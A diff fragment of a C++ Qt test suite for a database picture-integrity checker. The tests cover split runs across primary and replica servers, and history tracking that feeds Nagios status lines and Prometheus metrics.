+        QCOMPARE(replica.query(QStringLiteral("SELECT MASTER_GTID_WAIT('%1', 120)").arg(end))->text(0, 0), QStringLiteral("0"));
+        QCOMPARE(replica.query(QStringLiteral("SELECT COUNT(*) FROM marvo.patient_image"))->text(0, 0), QStringLiteral("700"));
+
+        auto rows = [](const Run &run) {
+            QStringList r;
+            for (const QStringList &record : run.records)
+                r << record.mid(0, 4).join(QLatin1Char('|'));
+            r.sort();
+            return r;
+        };
+        const Run whole = check(connectTo(QStringLiteral("marvo"), primary.port()));
+        const Run first = check(connectTo(QStringLiteral("marvo"), primary.port()) + QStringList{"--part", "1/2"});
+        const Run second = check(connectTo(QStringLiteral("marvo"), replica.port()) + QStringList{"--part", "2/2"});
+        for (const Run *run : {&whole, &first, &second}) {
+            QVERIFY2(run->status == 1, run->err.constData());
+            QVERIFY(!run->partial());
+        }
+        QCOMPARE(whole.records.size(), 850);
+        QVERIFY(!first.records.isEmpty() && !second.records.isEmpty());
+        QStringList both = rows(first) + rows(second);
+        both.sort();
+        QCOMPARE(both, rows(whole));
     }
 
     // A second run after pictures were rewritten, deleted, added and damaged marks exactly those
@@ -807,11 +1266,11 @@ private slots:
                 QVERIFY2(!r[4].contains(QStringLiteral("→")), qPrintable(r[4]));
             }
         }
-        QVERIFY2(run.err.contains("patient: 8 rows: 5 fine, 1 no picture, 0 empty, 0 not a picture, 1 damaged, 0 too large to "
+        QVERIFY2(run.err.contains("patient: 8 rows: 5 fine, 1 NULL, 0 empty, 0 not a picture, 1 damaged, 0 too large to "
                                   "check, 0 too slow to check, 1 stored size differs; history: 1 new, 3 changed, 4 unchanged, "
                                   "1 vanished, 2 verdicts changed, 4 pictures decoded;"),
                  run.err.constData());
-        QVERIFY2(run.err.contains("person: 1 rows: 1 fine, 0 no picture, 0 empty, 0 not a picture, 0 damaged, 0 too large to "
+        QVERIFY2(run.err.contains("person: 1 rows: 1 fine, 0 NULL, 0 empty, 0 not a picture, 0 damaged, 0 too large to "
                                   "check, 0 too slow to check, 0 stored size differs; history: 0 new, 0 changed, 1 unchanged, "
                                   "0 vanished, 0 verdicts changed, 0 pictures decoded;"),
                  run.err.constData());
@@ -839,6 +1298,66 @@ private slots:
                  (QVariantList{QString::fromLatin1(QCryptographicHash::hash(rewritten, QCryptographicHash::Sha1).toHex()),
                                rewritten.size()}));
         QCOMPARE(historyQuery(file, QStringLiteral("SELECT COUNT(*) FROM pictures WHERE list = 'patient'")).first(), QVariantList{8});
+    }
+
+    // The marks reach the monitoring line and the metrics: a picture rewritten raises a warning
+    // on its own, one turned damaged and one gone show as such beside the verdicts' state.
+    void historyInMonitoring()
+    {
+        const QByteArray a = picture("jpeg", false, 21), b = picture("jpeg", false, 22), c = picture("jpeg", false, 23);
+        makeCheckDatabase(QStringLiteral("check_hist_monitor"),
+                          kPatientTables + QStringList{patientRow("1", "a.jpg", a), patientRow("2", "b.jpg", b), patientRow("3", "c.jpg", c)});
+        QTemporaryDir dir;
+        const QString history = dir.filePath(QStringLiteral("h.sqlite")), metrics = dir.filePath(QStringLiteral("m.prom")),
+                      report = dir.filePath(QStringLiteral("r.csv"));
+        const QStringList arguments = withHistory(QStringLiteral("check_hist_monitor"), history,
+                                                  {QStringLiteral("--nagios"), QStringLiteral("--metrics"), metrics});
+        Run run = check(arguments, kPassword, report);
+        QVERIFY2(run.status == 0, run.out.constData());
+        QVERIFY2(run.out.startsWith("ORVANE-CHECK OK - 3 pictures, no problem |"), run.out.constData());
+        QVERIFY2(run.out.contains(" history_new=3 "), run.out.constData());
+
+        struct Step
+        {
+            QStringList statements;
+            int status;
+            QStringList said, perf;
+        };
+        const QByteArray cut = b.left(b.size() / 2);
+        QVERIFY(!independentlyFine(cut, false));
+        const Step steps[] = {
+            {{QStringLiteral("UPDATE check_hist_monitor.patient_image SET image = %1 WHERE hn = '1'").arg(hex(c))},
+             1,
+             {"WARNING - 3 pictures, no problem; 1 picture changed since the last check |"},
+             {"history_changed=1", "history_unchanged=2", "history_vanished=0", "history_verdicts_changed=0", "history_decoded=1"}},
+            {{QStringLiteral("UPDATE check_hist_monitor.patient_image SET image = %1 WHERE hn = '2'").arg(hex(cut)),
+              QStringLiteral("DELETE FROM check_hist_monitor.patient_image WHERE hn = '3'")},
+             2,
+             {"CRITICAL - 1 of 2 pictures are problems: 1 damaged; 1 picture changed since the last check; 1 picture "
+              "vanished since the last check; 1 verdict changed since the last check |"},
+             {"history_changed=1", "history_unchanged=1", "history_vanished=1", "history_verdicts_changed=1"}},
+        };
+        for (const Step &step : steps) {
+            for (const QString &sql : step.statements)
+                TestDb::get().exec(sql);
+            run = check(arguments, kPassword, report);
+            QVERIFY2(run.status == step.status, run.out.constData());
+            for (const QString &s : step.said)
+                QVERIFY2(run.out.contains(s.toUtf8()), run.out.constData());
+            const QString metricsText = QString::fromUtf8(readFile(metrics));
+            for (const QString &p : step.perf) {
+                QVERIFY2(run.out.contains((QLatin1Char(' ') + p).toUtf8()), qPrintable(p + QStringLiteral(" in ") + QString::fromUtf8(run.out)));
+                const QString sample = QStringLiteral("orvane_check_") + QString(p).replace(QLatin1Char('='), QLatin1Char(' '));
+                QVERIFY2(metricsText.contains(QLatin1Char('\n') + sample + QLatin1Char('\n')), qPrintable(sample));
+            }
+        }
+        // The report of the last step says the same.
+        const QStringList damaged = run.rowsOf(QStringLiteral("patient")).value(1);
+        QCOMPARE(damaged.mid(1, 3), (QStringList{"2", "b.jpg", "damaged"}));
+        QVERIFY2(damaged.value(4).startsWith(QStringLiteral("fine → damaged: ")), qPrintable(damaged.value(4)));
+        QCOMPARE(damaged.last(), QStringLiteral("changed"));
+        QCOMPARE(run.rowsOf(QStringLiteral("patient")).value(2).mid(1, 4), (QStringList{"3", "c.jpg", "fine", ""}));
+        QCOMPARE(run.rowsOf(QStringLiteral("patient")).value(2).last(), QStringLiteral("vanished"));
     }
 
     // Whatever is wrong with the history or the run, it is said, the status is 2 and the file
